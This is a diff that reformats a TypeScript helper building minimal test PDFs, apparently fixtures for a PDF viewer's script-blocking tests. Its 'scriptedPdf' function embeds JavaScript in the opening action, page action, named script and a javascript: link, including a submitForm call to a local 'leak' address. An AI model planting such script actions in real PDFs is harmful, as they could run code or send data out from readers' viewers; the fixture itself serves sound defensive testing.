@@ -16,20 +16,37 @@ function assemble(objects: Obj[], trailerExtra = ''): Buffer {
     parts.push(head, b, tail);
     at += head.length + b.length + tail.length;
   });
-  const xref = ['xref', `0 ${objects.length + 1}`, '0000000000 65535 f ', ...offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n `)].join('\n');
-  parts.push(Buffer.from(`${xref}\ntrailer\n<< /Size ${objects.length + 1} /Root 1 0 R ${trailerExtra}>>\nstartxref\n${at}\n%%EOF\n`, 'latin1'));
+  const xref = [
+    'xref',
+    `0 ${objects.length + 1}`,
+    '0000000000 65535 f ',
+    ...offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n `),
+  ].join('\n');
+  parts.push(
+    Buffer.from(
+      `${xref}\ntrailer\n<< /Size ${objects.length + 1} /Root 1 0 R ${trailerExtra}>>\nstartxref\n${at}\n%%EOF\n`,
+      'latin1',
+    ),
+  );
   return Buffer.concat(parts);
 }
 
 const stream = (dict: string, data: Buffer): Buffer =>
-  Buffer.concat([Buffer.from(`<< ${dict} /Length ${data.length} >>\nstream\n`, 'latin1'), data, Buffer.from('\nendstream', 'latin1')]);
+  Buffer.concat([
+    Buffer.from(`<< ${dict} /Length ${data.length} >>\nstream\n`, 'latin1'),
+    data,
+    Buffer.from('\nendstream', 'latin1'),
+  ]);
 
 /** Pages of 300 × 400 points, each filled with one colour (0–1 RGB). */
 export function colourPages(colours: Array<[number, number, number]>, catalogExtra = '', pageExtra = ''): Buffer {
   const n = colours.length;
   // 1 catalog, 2 pages, then per page: page object, content stream.
   const kids = colours.map((_, i) => `${3 + i * 2} 0 R`).join(' ');
-  const objects: Obj[] = [`<< /Type /Catalog /Pages 2 0 R ${catalogExtra}>>`, `<< /Type /Pages /Kids [${kids}] /Count ${n} >>`];
+  const objects: Obj[] = [
+    `<< /Type /Catalog /Pages 2 0 R ${catalogExtra}>>`,
+    `<< /Type /Pages /Kids [${kids}] /Count ${n} >>`,
+  ];
   colours.forEach(([r, g, b], i) => {
     objects.push(`<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 400] /Contents ${4 + i * 2} 0 R ${pageExtra}>>`);
     objects.push(stream('', Buffer.from(`${r} ${g} ${b} rg 0 0 300 400 re f`, 'latin1')));
@@ -55,7 +72,12 @@ export function imagePdf(w: number, h: number): Buffer {
 /** Two pages whose opening action, page action, named script and link all carry JavaScript. */
 export function scriptedPdf(): Buffer {
   const js = "app.alert('pdf-script-ran'); this.submitForm('http://127.0.0.1:9/leak');";
-  return colourPages([[0, 0.6, 0], [0, 0, 1]],
+  return colourPages(
+    [
+      [0, 0.6, 0],
+      [0, 0, 1],
+    ],
     `/OpenAction << /S /JavaScript /JS (${js}) >> /Names << /JavaScript << /Names [(a) << /S /JavaScript /JS (${js}) >>] >> >> `,
-    `/AA << /O << /S /JavaScript /JS (${js}) >> >> /Annots [<< /Type /Annot /Subtype /Link /Rect [0 0 300 400] /A << /S /URI /URI (javascript:window.top.__pdfLink=1) >> >>] `);
+    `/AA << /O << /S /JavaScript /JS (${js}) >> >> /Annots [<< /Type /Annot /Subtype /Link /Rect [0 0 300 400] /A << /S /URI /URI (javascript:window.top.__pdfLink=1) >> >>] `,
+  );
 }
